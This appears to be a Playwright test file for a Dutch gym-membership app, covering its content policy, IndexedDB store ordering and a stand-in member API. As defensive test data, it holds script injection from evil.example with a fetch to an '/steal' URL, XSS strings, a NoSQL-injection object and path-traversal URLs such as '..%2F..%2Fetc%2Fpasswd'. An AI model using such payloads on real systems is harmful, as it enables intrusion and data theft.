import { build } from 'esbuild';
import { Socket } from 'node:net';
import { join } from 'node:path';

import { ORIGIN } from '../dev/member-api/data.mjs';
import { API, expect, test } from './fixtures';
import { APP_URL } from './ports';
import {
  apiRequests,
  demo,
  demoTokens,
  headerOf,
  loginThroughForm,
  override,
  readStore,
  seedSession,
} from './helpers';

const ROOT = join(__dirname, '..');

interface TestStore {
  create(): Promise<void>;
  get(key: string): Promise<unknown>;
  set(key: string, value: unknown): Promise<void>;
  remove(key: string): Promise<void>;
  clear(): Promise<void>;
}
/** What the test bundle adds to the page. */
interface StoreWindow {
  makeStore(name?: string): { store: TestStore; driver(): string };
}

/** Sends bytes over a bare connection and returns what came back before it closed. */
function rawExchange(bytes: string): Promise<string> {
  return new Promise((resolve) => {
    let text = '';
    const socket = new Socket();
    socket.setTimeout(5000, () => socket.destroy());
    socket.on('data', (chunk) => (text += chunk.toString()));
    socket.on('error', () => resolve(text));
    socket.on('close', () => resolve(text));
    const { hostname, port } = new URL(API);
    socket.connect(Number(port), hostname, () => socket.end(bytes));
  });
}

function memberHeaders(
  token: string,
  overrides: Record<string, string> = {},
): Record<string, string> {
  return {
    'Content-Type': 'application/json',
    'Zarn-Token': token,
    Zarnauthorization: `Bearer ${token}`,
    'Accounts-Id': '1001',
    ...overrides,
  };
}

test.describe('the app', () => {
  test('the production build starts at "/" and the page can be zoomed', async ({ page }) => {
    await page.goto('/');
    await expect(page.locator('app-login')).toBeAttached();
    await page.waitForLoadState('networkidle');

    const content = (await page.locator('meta[name="viewport"]').getAttribute('content')) ?? '';
    const settings = Object.fromEntries(
      content.split(',').map((part) => part.split('=').map((s) => s.trim().toLowerCase())),
    );
    expect(['no', '0']).not.toContain(settings['user-scalable']);
    if (settings['maximum-scale'] !== undefined) {
      expect(Number(settings['maximum-scale'])).toBeGreaterThanOrEqual(2);
    }
  });

  test('its content policy refuses injected scripts and outside loads, and the app runs', async ({
    browser,
  }) => {
    // A page of its own: the refusals below are console errors, which fail the shared page.
    const context = await browser.newContext({ baseURL: APP_URL });
    const page = await context.newPage();
    await page.addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { refused: string[] }).refused = seen;
      document.addEventListener('securitypolicyviolation', (e) =>
        seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
      );
    });
    await page.goto('/');
    await loginThroughForm(page, demo.member.email, demo.member.password);
    await expect(page).toHaveURL(/\/dashboard$/);
    await expect(page.locator('.news-card').first()).toBeVisible();
    // The app's own start (scripts, the stylesheet loader, pictures, the member API) broke nothing.
    expect(await page.evaluate(() => (window as unknown as { refused: string[] }).refused)).toEqual(
      [],
    );

    const result = await page.evaluate(async () => {
      const w = window as unknown as { refused: string[]; hacked?: number };
      const add = (html: string) => document.body.insertAdjacentHTML('beforeend', html);
      const outside = document.createElement('script');
      outside.src = 'https://evil.example/x.js';
      document.body.append(outside);
      const inline = document.createElement('script');
      inline.textContent = 'window.hacked = 1';
      document.body.append(inline);
      add('<img src="x" onerror="window.hacked = 2">');
      add('<img src="http://evil.example/p.png">');
      await fetch('https://evil.example/steal').catch(() => undefined);
      await new Promise((resolve) => setTimeout(resolve, 500));
      return { hacked: w.hacked ?? null, refused: [...w.refused].sort() };
    });
    expect(result).toEqual({
      hacked: null,
      refused: [
        'connect-src https://evil.example/steal',
        'img-src http://evil.example/p.png',
        'script-src-attr inline',
        'script-src-elem https://evil.example/x.js',
        'script-src-elem inline',
      ],
    });
    await context.close();
  });
});

test.describe('the store against real IndexedDB', () => {
  // The store check is a script of the test's own, which the app's content policy refuses.
  test.use({ bypassCSP: true });
  let bundle: string;

  test.beforeAll(async () => {
    // The app's ordering wrapper over the app's engine, built for the browser.
    const out = await build({
      stdin: {
        contents: `
          import { Storage } from '@ionic/storage';
          import { OrderedStore } from './src/app/shared/store/ordered-store';
          window.makeStore = (name) => {
            // No name: the app's own database.
            const engine = new Storage(name ? { name } : undefined);
            return { store: new OrderedStore(engine), driver: () => engine.driver };
          };`,
        resolveDir: ROOT,
        sourcefile: 'store-check.ts',
        loader: 'ts',
      },
      bundle: true,
      format: 'iife',
      platform: 'browser',
      write: false,
      logLevel: 'silent',
    });
    bundle = out.outputFiles[0].text;
  });

  test('operations issued without waiting take effect in issue order', async ({ page }) => {
    await page.goto('/');
    await page.addScriptTag({ content: bundle });

    const result = await page.evaluate(async () => {
      const made = (window as unknown as StoreWindow).makeStore('store-order-check');
      const s = made.store;
      const reads: { what: string; got: Promise<unknown>; want: unknown }[] = [];
      const read = (what: string, key: string, want: unknown) =>
        reads.push({ what, got: s.get(key), want });

      // Nothing below waits: the store itself must keep the order.
      void s.create();
      void s.clear();
      read('before any write', 'k', null);
      void s.set('k', 1);
      void s.set('k', 2);
      read('last of two writes', 'k', 2);
      void s.set('r', 'weg');
      void s.remove('r');
      read('removed', 'r', null);
      void s.set('rec', { naam: 'Anna', lijst: [1, { a: null }], aan: false });
      read('record as stored', 'rec', { naam: 'Anna', lijst: [1, { a: null }], aan: false });
      void s.set('a', 'x');
      void s.clear();
      read('after clear', 'a', null);
      read('record after clear', 'rec', null);
      void s.set('n', null);
      read('null stored', 'n', null);

      // Interleaved writes, removals and reads over a few keys, against a model.
      const model = new Map<string, unknown>();
      for (let i = 0; i < 200; i++) {
        const key = `key${i % 7}`;
        if (i % 5 === 3) {
          void s.remove(key);
          model.delete(key);
        } else if (i === 150) {
          void s.clear();
          model.clear();
        } else {
          const value = i % 2 ? i : { i, tekst: `waarde ${i}` };
          void s.set(key, value);
          model.set(key, value);
        }
        const other = `key${(i * 3) % 7}`;
        read(`step ${i} ${key}`, key, model.get(key) ?? null);
        read(`step ${i} ${other}`, other, model.get(other) ?? null);
      }

      const got = await Promise.all(reads.map((r) => r.got));
      return {
        driver: made.driver(),
        count: reads.length,
        wrong: reads
          .map((r, i) => ({ what: r.what, want: r.want, got: got[i] }))
          .filter((r) => JSON.stringify(r.want) !== JSON.stringify(r.got)),
      };
    });

    expect(result.driver).toBe('asyncStorage'); // localforage's IndexedDB driver
    expect(result.count).toBe(407);
    expect(result.wrong).toEqual([]);
  });

  test('keys seeded before the start are read by the app store as they were written', async ({
    page,
  }) => {
    const values = {
      shownAdvertisements: [5, '7'],
      webshopCart: [{ id: 3, aantal: 2, naam: 'Eiwitshake' }],
      exercise42: { sets: [{ reps: 10, kg: 22.5 }], klaar: false },
      leeg: null,
    };
    await seedSession(page, values);
    await page.goto('/');
    await page.addScriptTag({ content: bundle });
    const read = await page.evaluate(async (keys) => {
      const { store } = (window as unknown as StoreWindow).makeStore();
      return Promise.all(keys.map((k) => store.get(k)));
    }, Object.keys(values));
    expect(read).toEqual(Object.values(values));

    expect(await readStore(page, 'webshopCart')).toEqual(values.webshopCart);
    expect(await readStore(page, 'nothing')).toBeNull();
    expect(await readStore(page)).toMatchObject({
      shownAdvertisements: [5, '7'],
      exercise42: values.exercise42,
    });
  });

  test('values survive a reload', async ({ page }) => {
    await page.goto('/');
    await page.addScriptTag({ content: bundle });
    await page.evaluate(async () => {
      const { store } = (window as unknown as StoreWindow).makeStore('store-reload-check');
      void store.set('usersToken', 'tok-1');
      await store.set('branches', [{ id: 11, name: 'De Linde Centrum' }]);
    });
    await page.reload();
    await page.addScriptTag({ content: bundle });
    const values = await page.evaluate(async () => {
      const { store } = (window as unknown as StoreWindow).makeStore('store-reload-check');
      return Promise.all([store.get('usersToken'), store.get('branches')]);
    });
    expect(values).toEqual(['tok-1', [{ id: 11, name: 'De Linde Centrum' }]]);
  });
});

test.describe('the member-API stand-in', () => {
  const token = demoTokens.annaLinde;
  const refused = [
    { case: 'no headers', headers: {} as Record<string, string> },
    { case: 'empty token', headers: memberHeaders('') },
    { case: 'unknown token', headers: memberHeaders('tok-onbekend') },
    {
      case: 'authorization of another token',
      headers: memberHeaders(token, { Zarnauthorization: `Bearer ${demoTokens.annaNoord}` }),
    },
    {
      case: 'authorization without Bearer',
      headers: memberHeaders(token, { Zarnauthorization: token }),
    },
    { case: 'wrong tenant', headers: memberHeaders(token, { 'Accounts-Id': '1002' }) },
    { case: 'no tenant', headers: { 'Zarn-Token': token, Zarnauthorization: `Bearer ${token}` } },
  ];
  const memberCalls = [
    { method: 'GET', path: 'memberApi/me' },
    { method: 'POST', path: 'memberApi/switchBranche', data: { brancheId: 12 } },
    { method: 'POST', path: 'memberApi/news/registerShown', data: { newsId: 7 } },
  ];

  for (const call of memberCalls) {
    test(`${call.method} ${call.path} refuses a request without a valid token with HTTP 200`, async ({
      request,
    }) => {
      for (const { case: name, headers } of refused) {
        const answer = await request.fetch(`${API}/${call.path}`, {
          method: call.method,
          headers,
          data: call.data,
        });
        expect(answer.status(), name).toBe(200);
        expect(await answer.json(), name).toMatchObject({
          status: 'error',
          errorMessage: expect.any(String),
        });
      }
      const ok = await request.fetch(`${API}/${call.path}`, {
        method: call.method,
        headers: memberHeaders(token),
        data: call.data,
      });
      expect((await ok.json()).status).toBe('success');
    });
  }

  test('the start-up settings need no token; unknown paths answer notFound', async ({
    request,
  }) => {
    const settings = await (await request.get(`${API}/memberApi/startupSettings`)).json();
    expect(settings.status).toBe('success');
    expect(settings.data.newsMessage.s3_url).toMatch(/^http:\/\/127\.0\.0\.1:8787\//);

    for (const path of ['memberApi/bestaatNiet', 'auth/bestaatNiet', 'iets']) {
      const answer = await request.get(`${API}/${path}`, { headers: memberHeaders(token) });
      expect(answer.status(), path).toBe(200);
      expect(await answer.json(), path).toEqual({ status: 'error', errorCode: 'notFound' });
    }
  });

  test('a body that is not JSON gets HTTP 400', async ({ request }) => {
    for (const body of [
      '{email:',
      'email=anna@example.com',
      '{"email":"anna@example.com"',
      "{'a':1}",
      '\u0000\u00ff',
    ]) {
      const answer = await request.post(`${API}/auth/apiMemberLogin`, {
        headers: { 'Content-Type': 'application/json' },
        data: Buffer.from(body),
      });
      expect(answer.status(), body).toBe(400);
    }
  });

  test('the server survives garbage and keeps answering', async ({ request }) => {
    const weird = [
      { path: 'auth/apiMemberLogin', data: { email: { $gt: '' }, password: ['welkom123'] } },
      { path: 'auth/apiMemberLogin', data: [1, 2, 3] },
      { path: 'auth/apiMemberLogin', data: 'null' },
      { path: 'auth/apiMemberForgotPassword', data: 42 },
      { path: 'memberApi/switchBranche', data: null },
      { path: 'memberApi/news/registerShown', data: '"tekst"' },
      { path: 'memberApi/switchBranche', data: { brancheId: { toString: 1 } } },
    ];
    for (const w of weird) {
      const answer = await request.post(`${API}/${w.path}`, {
        headers: memberHeaders(token),
        data: typeof w.data === 'string' ? Buffer.from(w.data) : w.data,
      });
      expect(answer.status(), w.path).toBe(200);
      expect(typeof (await answer.json()), w.path).toBe('object');
    }

    const oddUrls = [
      'memberApi/%E0%A4%A',
      'memberApi//me',
      '..%2F..%2Fetc%2Fpasswd',
      'img/..%2Fserver.mjs',
    ];
    for (const path of oddUrls)
      expect((await request.get(`${API}/${path}`)).status(), path).toBeLessThan(500);

    // Bytes that are no HTTP at all, and a body cut off halfway.
    expect(await rawExchange('\u0000\u0001GARBAGE \r\n\r\n\r\n')).toMatch(/^HTTP\/1\.1 400/);
    await rawExchange(
      'POST /auth/apiMemberLogin HTTP/1.1\r\nHost: x\r\nContent-Length: 500\r\n\r\n{"email":',
    );

    expect(await (await request.get(`${API}/__test/health`)).text()).toBe('ok');
    const login = await request.post(`${API}/auth/apiMemberLogin`, { data: demo.member });
    expect((await login.json()).success).toBe(1);
  });

  test('the demo logins answer in the forms the login page handles', async ({ request }) => {
    const login = async (email: string, password: string) =>
      (await request.post(`${API}/auth/apiMemberLogin`, { data: { email, password } })).json();
    const me = async (t: string) =>
      (await request.get(`${API}/memberApi/me`, { headers: memberHeaders(t) })).json();

    const member = await login(demo.member.email, demo.member.password);
    expect(member.success).toBe(1);
    expect(member.data.member).toHaveLength(1);
    const [anna] = member.data.member;
    expect(Object.keys(anna)).toEqual([
      'name',
      'usersName',
      'accountsName',
      'imageUrl',
      'usersToken',
      'accountID',
      'accountSwitcher',
      'accountsParameters',
      'level',
    ]);
    expect(anna.accountSwitcher).toHaveLength(2);
    expect(anna.accountSwitcher.map((e: { logo: string }) => e.logo === '')).toContain(true);
    for (const entry of [anna, ...anna.accountSwitcher]) {
      expect((await me(entry.usersToken ?? entry.token)).status).toBe('success');
    }

    const two = await login(demo.twoAccounts.email.toUpperCase(), demo.twoAccounts.password);
    expect(two.data.member.map((m: { accountsName: string }) => m.accountsName)).toEqual([
      'Sportcentrum De Linde',
      'FitClub Noord',
    ]);
    expect((await login(demo.coach.email, demo.coach.password)).data.member[0].level).toBe('coach');

    const older = await login(demo.olderForm.email, demo.olderForm.password);
    expect(older.data).toBeUndefined();
    expect(older).toMatchObject({
      success: 1,
      usersName: expect.any(String),
      usersToken: expect.any(String),
      level: 'member',
    });
    expect(older.accountSwitcher).toHaveLength(2);

    const advertised = await login(demo.advertisement.email, demo.advertisement.password);
    expect((await me(advertised.data.member[0].usersToken)).data.advertisements.id).toBe(5);

    expect(await login(demo.member.email, 'fout')).toEqual({
      success: 0,
      message: 'Onjuist e-mailadres of wachtwoord',
    });
    expect(await login('niemand@example.com', demo.member.password)).toEqual({ success: 0 });

    const forgot = async (email: string) =>
      (
        await (
          await request.post(`${API}/auth/apiMemberForgotPassword`, { data: { email } })
        ).json()
      ).status;
    expect([await forgot(demo.member.email), await forgot('niemand@example.com')]).toEqual([
      'success',
      'error',
    ]);
  });

  test('session records carry every member and vary the switches between accounts', async ({
    request,
  }) => {
    const me = async (t: string) =>
      (await (await request.get(`${API}/memberApi/me`, { headers: memberHeaders(t) })).json()).data;
    const members = [
      'account',
      'settings',
      'user',
      'subscriptions',
      'punchcards',
      'activities',
      'facilitiesAreas',
      'facilitiesPT',
      'schedules',
      'news',
      'advertisements',
      'checkinHistory',
      'accountsParameters',
      'documents',
      'messagebox',
      'unreadMessages',
      'cancelReasons',
      'challenges',
      'credits',
      'trophies',
      'barcode',
      'registrationFormsDiscount',
      'memberSettings',
      'memberportalLoginLink',
      'forms',
      'webshop',
      'honwebshop',
      'measurements',
      'drinkDispenser',
      'dietPage',
      'shopPartner',
      'affiliateWebshops',
      'advagymPage',
      'unreadChats',
      'twentyFourQr',
    ];
    const linde = await me(demoTokens.annaLinde);
    const noord = await me(demoTokens.annaNoord);
    expect(Object.keys(linde).sort()).toEqual([...members, 'branches', 'currentBrancheId'].sort());
    expect(Object.keys(noord).sort()).toEqual([...members].sort());

    expect(linde.branches.length).toBeGreaterThanOrEqual(2);
    expect(linde.branches.map((b: { id: number }) => b.id)).toContain(linde.currentBrancheId);
    expect([linde.accountsParameters.clubAppAIWorkout, linde.account.nutrition_module]).toEqual([
      'ja',
      'ja',
    ]);
    expect([
      noord.accountsParameters.clubAppAIWorkout,
      noord.account.nutrition_module,
      noord.challenges,
    ]).toEqual(['nee', 'nee', []]);
    expect([
      linde.accountsParameters.clubAppMyBills,
      noord.accountsParameters.clubAppMyBills,
    ]).toEqual(['ja', 'nee']);
    expect([linde.unreadMessages, noord.unreadMessages]).toEqual([3, 120]);

    // Every address points at the stand-in as the app knows it, and what it names is served.
    const addresses = JSON.stringify([linde, noord]).match(/https?:\/\/[^"\\]+/g) ?? [];
    expect(addresses.filter((a) => !a.startsWith(`${ORIGIN}/`))).toEqual([]);
    for (const address of [
      linde.user.logo_s3_url,
      linde.news[0].s3_url,
      linde.memberportalLoginLink,
    ]) {
      const status = (await request.get(API + address.slice(ORIGIN.length))).status();
      expect(status, address).toBe(200);
    }
  });

  test('a location switch issues a new token for the chosen location', async ({ request }) => {
    const switchTo = async (brancheId: unknown) =>
      (
        await request.post(`${API}/memberApi/switchBranche`, {
          headers: memberHeaders(token),
          data: { brancheId },
        })
      ).json();
    const answer = await switchTo('12');
    expect(answer.status).toBe('success');
    expect(answer.data).toEqual(expect.any(String));
    expect(answer.data).not.toBe(token);
    const record = await (
      await request.get(`${API}/memberApi/me`, { headers: memberHeaders(answer.data) })
    ).json();
    expect(record.data.currentBrancheId).toBe(12);
    expect(record.data.user.naam).toBe('Anna de Vries');

    expect((await switchTo(99)).status).toBe('error');
    const noBranches = await request.post(`${API}/memberApi/switchBranche`, {
      headers: memberHeaders(demoTokens.annaNoord),
      data: { brancheId: 12 },
    });
    expect((await noBranches.json()).status).toBe('error');
  });

  test('overrides vary the answers until the next reset', async ({ request }) => {
    const hostile = {
      id: 66,
      title: '<img src=x onerror=alert(1)>',
      text: '<script>alert(1)</script><a href="javascript:alert(1)">x</a>',
    };
    await override(request, 'startupNews', hostile);
    await override(request, 'meError', demoTokens.annaLinde);
    await override(request, 'delay', { path: 'memberApi/startupSettings', ms: 400 });

    const started = Date.now();
    const settings = await (await request.get(`${API}/memberApi/startupSettings`)).json();
    expect(Date.now() - started).toBeGreaterThanOrEqual(400);
    expect(settings.data.newsMessage).toEqual(hostile);
    const me = async (t: string) =>
      (await (await request.get(`${API}/memberApi/me`, { headers: memberHeaders(t) })).json())
        .status;
    expect([await me(demoTokens.annaLinde), await me(demoTokens.annaNoord)]).toEqual([
      'error',
      'success',
    ]);
    expect(
      (
        await request.post(`${API}/__test/override`, { data: { key: 'geenSleutel', value: 1 } })
      ).status(),
    ).toBe(400);

    await request.post(`${API}/__test/reset`);
    expect(await me(demoTokens.annaLinde)).toBe('success');
    expect(
      (await (await request.get(`${API}/memberApi/startupSettings`)).json()).data.newsMessage.id,
    ).toBe(7);
    expect(await apiRequests(request)).toHaveLength(2);
  });

  test('a page of the app reaches it across origins with the four member headers', async ({
    page,
    request,
  }) => {
    await page.goto('/');
    const status = await page.evaluate(
      async ({ url, headers }) => (await (await fetch(url, { headers })).json()).status,
      { url: `${ORIGIN}/memberApi/me`, headers: memberHeaders(token) },
    );
    expect(status).toBe('success');

    const [preflight] = await apiRequests(request, { method: 'OPTIONS', path: 'memberApi/me' });
    expect(headerOf(preflight, 'Access-Control-Request-Headers')).toBe(
      'accounts-id,content-type,zarn-token,zarnauthorization',
    );
    const [me] = await apiRequests(request, { method: 'GET', path: 'memberApi/me' });
    expect(headerOf(me, 'Zarn-Token')).toBe(token);
    expect(headerOf(me, 'Zarnauthorization')).toBe(`Bearer ${token}`);

    // The live-message socket at the same address.
    const opened = await page.evaluate(
      (url) =>
        new Promise<boolean>((resolve) => {
          const socket = new WebSocket(url);
          socket.onopen = () => {
            socket.close();
            resolve(true);
          };
          socket.onerror = () => resolve(false);
        }),
      `${ORIGIN.replace(/^http/, 'ws')}/ws`,
    );
    expect(opened).toBe(true);
  });
});
